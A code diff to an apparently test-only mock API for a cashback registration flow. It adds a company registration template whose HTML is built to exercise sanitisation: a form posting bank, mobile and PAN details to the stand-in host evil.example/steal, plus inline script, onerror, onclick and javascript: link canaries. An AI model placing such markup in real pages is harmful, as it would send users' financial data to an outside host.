@@ -38,6 +38,37 @@ export function rewardsOf(companyId: number): Record<string, unknown> {
   };
 }
 
+function safeJson(text: string): unknown {
+  try { return JSON.parse(text); } catch { return null; }
+}
+
+/** The company's form: the contract's ids and classes, and bits that must never act (script, handlers, a form, data-action). */
+export function registrationTemplate(companyId: number): Record<string, unknown> {
+  return {
+    CompanyId: companyId, CompanyName: 'Corvel Labs', TemplateMobile: '',
+    TemplateHTML: `<form action="https://evil.example/steal"><div class="reg">
+      <span id="lblConsentText" hidden>I agree to the cashback terms$$ok$$I allow Corvel Labs to contact me</span>
+      <span id="lblRegistrationCompanyId" hidden>${companyId}</span><span id="lblRegistrationRetailerId" hidden>1</span><span id="lblPaymentMode" hidden>UPI</span>
+      <label for="txtEmail">E-mail</label><input id="txtEmail" class="inputRequired tagList" tagName="emailid" type="text">
+      <label for="txtMobile">Mobile</label><input id="txtMobile" class="inputRequired tagList" tagName="mobilenumber" type="text">
+      <label for="txtAcc">Account</label><input id="txtAcc" class="inputRequired tagList" tagName="bankaccountnumber" type="text">
+      <label for="txtIfsc">IFSC</label><input id="txtIfsc" class="inputRequired tagList" tagName="ifsccode" type="text">
+      <input type="radio" name="idProof" class="selectPAN" value="PAN"> PAN <input type="radio" name="idProof" class="selectGST" value="GST"> GST
+      <div id="divPanNumber"><input id="txtPAN" class="inputRequired tagList" tagName="panno" type="text"></div>
+      <div id="divPanCopy"><table><tr><td><label class="lblTemplate">PAN copy</label><input id="PANCopy" type="button" value="Choose"></td></tr></table><img id="PANImg" src="https://cdn.example.com/pan.png" alt=""><span id="RemovePanImag">x</span></div>
+      <div id="divGSTNo" hidden><input id="txtGST" class="inputRequired tagList" tagName="gstno" type="text"></div>
+      <div id="divGSTCopy" hidden><table><tr><td><label class="lblTemplate">GST copy</label><input id="GSTCopy" type="button" value="Choose"></td></tr></table><img id="GSTImg" alt=""><span id="RemoveGSTImag">x</span></div>
+      <div id="dlLicense_div"><table><tr id="trDL1"><td><input id="fileToUpload" type="button" value="DL copy"></td></tr></table><img id="DLImg" alt=""><span id="RemoveDLImag">x</span></div>
+      <div id="divContext"></div>
+      <a href="javascript:window.kvTemplateRan=true" data-action="logout">Terms</a>
+      <img src="x" onerror="window.kvTemplateRan = true" alt="">
+      <script>window.kvTemplateRan = true</script>
+      <button type="button" id="btnSubmit_page_cashback_offers" onclick="window.kvTemplateRan = true">Register</button>
+    </div></form>`,
+    DLNo: '', PanNumber: '', GSTINNumber: '', ImagePath: 'https://cdn.example.com/dl.png', GSTImagePath: '', PANImagePath: 'https://cdn.example.com/pan.png',
+  };
+}
+
 export default defineActions({
   main: {
     GetRewardRetailerCompaniesByUserId: () => ({ StatusCode: '200', IList: COMPANIES }),
@@ -57,9 +88,16 @@ export default defineActions({
       state.bag<string[]>('redeemed', () => []).push(query.toString());
       return { StatusCode: '200', StatusName: 'Record Saved Successfully' };
     },
+    // The query may come inside the action's name (the deals path) or as a query (redemption).
     GetRegistrationTemplateByCompanyId: ({ query }) => {
       const id = Number(query.get('CompanyId'));
-      return { StatusCode: 200, IList: { CompanyId: id === UNREGISTERED ? id : 0, TemplateMobile: '', TemplateHTML: '<p>Registration</p>', lblConsentText: 'I agree to the terms$$ok$$I allow my data to be shared' } };
+      return { StatusCode: 200, IList: id === UNREGISTERED ? registrationTemplate(id) : { CompanyId: 0, CompanyName: '' } };
+    },
+    SaveRewardBeneficiaries: ({ body, state }) => {
+      const tags = typeof body?.RegistrationTagDetails === 'string' ? safeJson(body.RegistrationTagDetails) : null;
+      if (!body || !Array.isArray(tags) || !String(body.RetailerId ?? '')) return answer({ status: 400, body: 'Invalid registration' });
+      state.bag<unknown[]>('registrations', () => []).push({ ...body, RegistrationTagDetails: tags });
+      return { StatusCode: '200', IList: 'Registration done successfully' };
     },
   },
 });
